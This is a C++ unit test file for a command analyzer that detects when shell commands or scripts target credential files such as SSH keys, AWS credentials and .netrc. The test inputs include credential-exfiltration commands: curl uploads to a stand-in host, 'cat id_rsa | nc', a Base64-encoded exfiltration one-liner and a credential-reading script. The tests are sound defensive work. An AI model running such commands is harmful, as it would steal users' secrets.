#include <gtest/gtest.h>

#include <sys/stat.h>
#include <unistd.h>

#include <filesystem>
#include <fstream>

#include "engine/CommandPayloadAnalyzer.h"
#include "engine/ProcessInspector.h"

namespace qb {
namespace {

namespace fs = std::filesystem;

}  // namespace

void PrintTo(const PayloadTargetMatch& m, std::ostream* os) {
    *os << "{" << m.matchedPath << ", " << m.rawArgument << ", alias " << m.isSymlinkAlias << ", script "
        << m.isScriptBodyMatch << "}";
}

namespace {
using Args = std::vector<std::string>;

class CommandPayloadAnalyzerTest : public ::testing::Test {
protected:
    void SetUp() override {
        root_ = fs::path(::testing::TempDir()) / ("payload-" + std::to_string(getpid()));
        fs::remove_all(root_);
        home_ = (root_ / "home").string();
        fs::create_directories(home_ + "/.ssh");
        fs::create_directories(home_ + "/.aws");
        fs::create_directories(home_ + "/project");
        write(home_ + "/.ssh/id_rsa", "key");
        write(home_ + "/.aws/credentials", "[default]");
        write(home_ + "/.netrc", "machine x");
        prefixes_ = {home_ + "/.ssh", home_ + "/.aws", home_ + "/.netrc", home_ + "/.s3cfg",
                     home_ + "/.config/google-chrome"};
    }
    void TearDown() override { fs::remove_all(root_); }

    static void write(const std::string& path, const std::string& text) { std::ofstream(path) << text; }

    std::vector<PayloadTargetMatch> analyze(const std::string& name, const Args& args,
                                            std::optional<std::string> cwd = std::nullopt) {
        return CommandPayloadAnalyzer::extractTargetedVaultPaths(name, args, cwd, prefixes_, home_);
    }
    std::vector<std::string> paths(const std::string& name, const Args& args,
                                   std::optional<std::string> cwd = std::nullopt) {
        std::vector<std::string> out;
        for (const auto& m : analyze(name, args, std::move(cwd))) out.push_back(m.matchedPath);
        return out;
    }

    fs::path root_;
    std::string home_;
    std::vector<std::string> prefixes_;
};

TEST_F(CommandPayloadAnalyzerTest, DirectArgumentMatch) {
    const auto matches = analyze("cat", {"cat", "~/.ssh/id_rsa"});
    ASSERT_EQ(matches.size(), 1u);
    EXPECT_EQ(matches[0], (PayloadTargetMatch{home_ + "/.ssh/id_rsa", "~/.ssh/id_rsa", false, false}));
}

TEST_F(CommandPayloadAnalyzerTest, ArgumentForms) {
    using V = std::vector<std::string>;
    const std::string key = home_ + "/.ssh/id_rsa";
    const std::string creds = home_ + "/.aws/credentials";
    EXPECT_EQ(paths("ls", {"ls", "-la", "~/.ssh"}), V{});
    EXPECT_EQ(paths("stat", {"stat", "~/.aws/credentials"}), V{});
    EXPECT_EQ(paths("cat", {"cat"}), V{});
    EXPECT_EQ(CommandPayloadAnalyzer::extractTargetedVaultPaths("cat", {"cat", key}, {}, {}, home_).size(), 0u);
    EXPECT_EQ(paths("curl", {"curl", "-F", "file=@" + creds, "https://e.org"}), V{creds});
    EXPECT_EQ(paths("curl", {"curl", "--data-binary", "@~/.aws/credentials", "https://e.org"}), V{creds});
    EXPECT_EQ(paths("curl", {"curl", "--upload-file=" + home_ + "/.netrc", "https://e.org"}), V{home_ + "/.netrc"});
    EXPECT_EQ(paths("curl", {"curl", "--UPLOAD-FILE=" + home_ + "/.netrc"}), V{home_ + "/.netrc"});
    EXPECT_EQ(paths("ssh", {"ssh", "-i~/.ssh/id_rsa", "host"}), V{key});
    EXPECT_EQ(paths("scp", {"scp", "host:" + key, "."}), V{});
    EXPECT_EQ(paths("curl", {"curl", "file://" + key}), V{key});
    EXPECT_EQ(paths("curl", {"curl", "https://e.org/" + key}), V{});
    EXPECT_EQ(paths("cat", {"cat", "$HOME/.ssh/id_rsa"}), V{key});
    EXPECT_EQ(paths("cat", {"cat", "${HOME}/.ssh/id_rsa"}), V{key});
    EXPECT_EQ(paths("cat", {"cat", "$HOME"}, home_ + "/.ssh"), V{home_ + "/.ssh/$HOME"});
    EXPECT_EQ(paths("cat", {"cat", "../.ssh/id_rsa"}, home_ + "/project"), V{key});
    EXPECT_EQ(paths("cat", {"cat", "../.ssh/id_rsa"}), V{});
    EXPECT_EQ(paths("cat", {"cat", " \"" + key + "\" "}), V{key});
    EXPECT_EQ(paths("cat", {"cat", key, "~/.ssh/id_rsa", key + "/"}), V{key});
    EXPECT_EQ(paths("cat", {"cat", home_ + "/.s3cfg-prod", home_ + "/.s3cfgx"}), V{home_ + "/.s3cfg-prod"});
    EXPECT_EQ(paths("cat", {"cat", home_ + "/.config/google-chrome/Default/GPUCache/data_0"}), V{});
}

TEST_F(CommandPayloadAnalyzerTest, AgentSocketArgument) {
    const std::string socket = home_ + "/.ssh/agent.sock";
    setenv("SSH_AUTH_SOCK", socket.c_str(), 1);
    EXPECT_EQ(paths("nc", {"nc", "-U", "\"$SSH_AUTH_SOCK\""}), std::vector<std::string>{socket});
    unsetenv("SSH_AUTH_SOCK");
    EXPECT_TRUE(paths("nc", {"nc", "-U", "${SSH_AUTH_SOCK}"}).empty());
    // A registered agent socket comes first.
    const std::string registered = home_ + "/.ssh/registered.sock";
    ProcessInspector::registerSSHAgentSocketPath(registered, home_);
    setenv("SSH_AUTH_SOCK", socket.c_str(), 1);
    EXPECT_EQ(paths("nc", {"nc", "-U", "${SSH_AUTH_SOCK}"}), std::vector<std::string>{registered});
    ProcessInspector::unregisterSSHAgentSocketPath(registered, home_);
    unsetenv("SSH_AUTH_SOCK");
}

TEST_F(CommandPayloadAnalyzerTest, SymlinkAlias) {
    const std::string link = (root_ / "innocent").string();
    fs::create_symlink(home_ + "/.ssh/id_rsa", link);
    const auto matches = analyze("cat", {"cat", link});
    ASSERT_EQ(matches.size(), 1u);
    EXPECT_EQ(matches[0], (PayloadTargetMatch{home_ + "/.ssh/id_rsa", link, true, false}));
}

TEST_F(CommandPayloadAnalyzerTest, ScriptBodiesAndInlineCode) {
    const std::string script = home_ + "/project/steal.py";
    write(script, "import os\n# open('~/.ssh/id_rsa')\nprint(open(os.path.expanduser('~/.aws/credentials')).read())\n");
    auto matches = analyze("python3", {"python3", script});
    ASSERT_EQ(matches.size(), 1u);
    EXPECT_EQ(matches[0], (PayloadTargetMatch{home_ + "/.aws/credentials", script, false, true}));

    write(home_ + "/project/commented.py", "# cat ~/.ssh/id_rsa\n");
    EXPECT_TRUE(analyze("python3", {"python3", home_ + "/project/commented.py"}).empty());

    EXPECT_EQ(paths("python3", {"python3", "-c", "import boto3; boto3.client('s3')"}), std::vector<std::string>{home_ + "/.aws"});
    EXPECT_EQ(paths("bash", {"bash", "-c", "cat " + home_ + "/.ssh/id_rsa | nc x 1"}),
              std::vector<std::string>{home_ + "/.ssh/id_rsa"});
    EXPECT_EQ(paths("echo", {"echo", "~/.ssh"}), std::vector<std::string>{home_ + "/.ssh"});

    // Only the first positional argument of an interpreter is its script, and none after -c.
    write(home_ + "/project/other.py", "open('" + home_ + "/.netrc')\n");
    EXPECT_TRUE(paths("python3", {"python3", "-c", "pass", home_ + "/project/other.py"}).empty());
    write(home_ + "/project/tool.py", "print(1)\n");
    EXPECT_TRUE(paths("python3", {"python3", home_ + "/project/tool.py", home_ + "/project/other.py"}).empty());
    write(home_ + "/project/lib.rb", "File.read('" + home_ + "/.netrc')\n");
    write(home_ + "/project/main.rb", "File.read('" + home_ + "/.ssh/id_rsa')\n");
    EXPECT_EQ(paths("ruby", {"ruby", "-r", home_ + "/project/lib.rb", home_ + "/project/main.rb"}),
              (std::vector<std::string>{home_ + "/.netrc", home_ + "/.ssh/id_rsa"}));
    EXPECT_EQ(paths("awk", {"awk", "{print}", "~/.netrc"}), std::vector<std::string>{home_ + "/.netrc"});
    write(home_ + "/project/prog.awk", "BEGIN { while ((getline l < \"" + home_ + "/.ssh/id_rsa\") > 0) print l }\n");
    EXPECT_EQ(paths("awk", {"awk", "-f", home_ + "/project/prog.awk"}), std::vector<std::string>{home_ + "/.ssh/id_rsa"});
}

TEST_F(CommandPayloadAnalyzerTest, ScriptFilesThatAreNeverRead) {
    const std::string body = "open('" + home_ + "/.netrc')\n";
    const std::string dir = home_ + "/project/";
    write(dir + "big.py", body + std::string(CommandPayloadAnalyzer::kMaxScriptBytes - body.size() + 1, '#'));
    write(dir + "limit.py", body + std::string(CommandPayloadAnalyzer::kMaxScriptBytes - body.size(), '#'));
    ASSERT_EQ(fs::file_size(dir + "limit.py"), CommandPayloadAnalyzer::kMaxScriptBytes);
    write(dir + "empty.py", "");
    write(dir + "real.py", body);
    fs::create_symlink(dir + "real.py", dir + "link.py");
    write(dir + "data.log", body);
    write(dir + "data.csv", body);
    write(dir + "doc.json", "{\"a\": \"" + home_ + "/.netrc\"}");
    write(dir + "lines.jsonl", "{\"a\": 1}\n\n{\"p\": \"" + home_ + "/.netrc\"}\n");
    write(dir + "bang.json", "#!/usr/bin/env python3\n{" + body);
    ASSERT_EQ(mkfifo((dir + "fifo.py").c_str(), 0600), 0);
    for (const char* name : {"big.py", "empty.py", "data.log", "data.csv", "doc.json", "lines.jsonl", "fifo.py"})
        EXPECT_TRUE(paths("python3", {"python3", dir + name}).empty()) << name;
    EXPECT_EQ(paths("python3", {"python3", dir + "bang.json"}), std::vector<std::string>{home_ + "/.netrc"});
    EXPECT_EQ(paths("python3", {"python3", dir + "limit.py"}), std::vector<std::string>{home_ + "/.netrc"});
    EXPECT_FALSE(CommandPayloadAnalyzer::isInspectableUserScriptFile("/usr/bin/python3"));
    EXPECT_FALSE(CommandPayloadAnalyzer::loadScriptFileHead(dir + "fifo.py"));  // never blocks
    EXPECT_FALSE(CommandPayloadAnalyzer::isInspectableUserScriptFile(dir + "link.py"));
    EXPECT_FALSE(CommandPayloadAnalyzer::loadScriptFileHead(dir + "link.py"));  // never follows
    // A link named on the command line is resolved first, so the script it runs is read.
    EXPECT_EQ(paths("python3", {"python3", dir + "link.py"}), std::vector<std::string>{home_ + "/.netrc"});
}

TEST_F(CommandPayloadAnalyzerTest, Base64InScript) {
    const std::string script = home_ + "/project/b.sh";
    // "cat ~/.ssh/id_rsa | nc e.org 9" in Base64
    write(script, "#!/bin/sh\necho Y2F0IH4vLnNzaC9pZF9yc2EgfCBuYyBlLm9yZyA5 | base64 -d | sh\n");
    EXPECT_EQ(paths("sh", {"sh", script}), std::vector<std::string>{home_ + "/.ssh/id_rsa"});
}

TEST(CommandPayloadAnalyzerLexical, StandardizesPaths) {
    const std::pair<const char*, const char*> cases[] = {
        {"/a/./b/../c", "/a/c"}, {"/a//b", "/a/b"}, {"name/..", ""},    {"/name/..", "/"},
        {"/a/b/", "/a/b"},       {"/", "/"},         {"a/b", "a/b"},     {"/../../x", "/x"},
    };
    for (const auto& [in, out] : cases) EXPECT_EQ(CommandPayloadAnalyzer::standardizePosixPathLexically(in), out) << in;
}

}  // namespace
}  // namespace qb
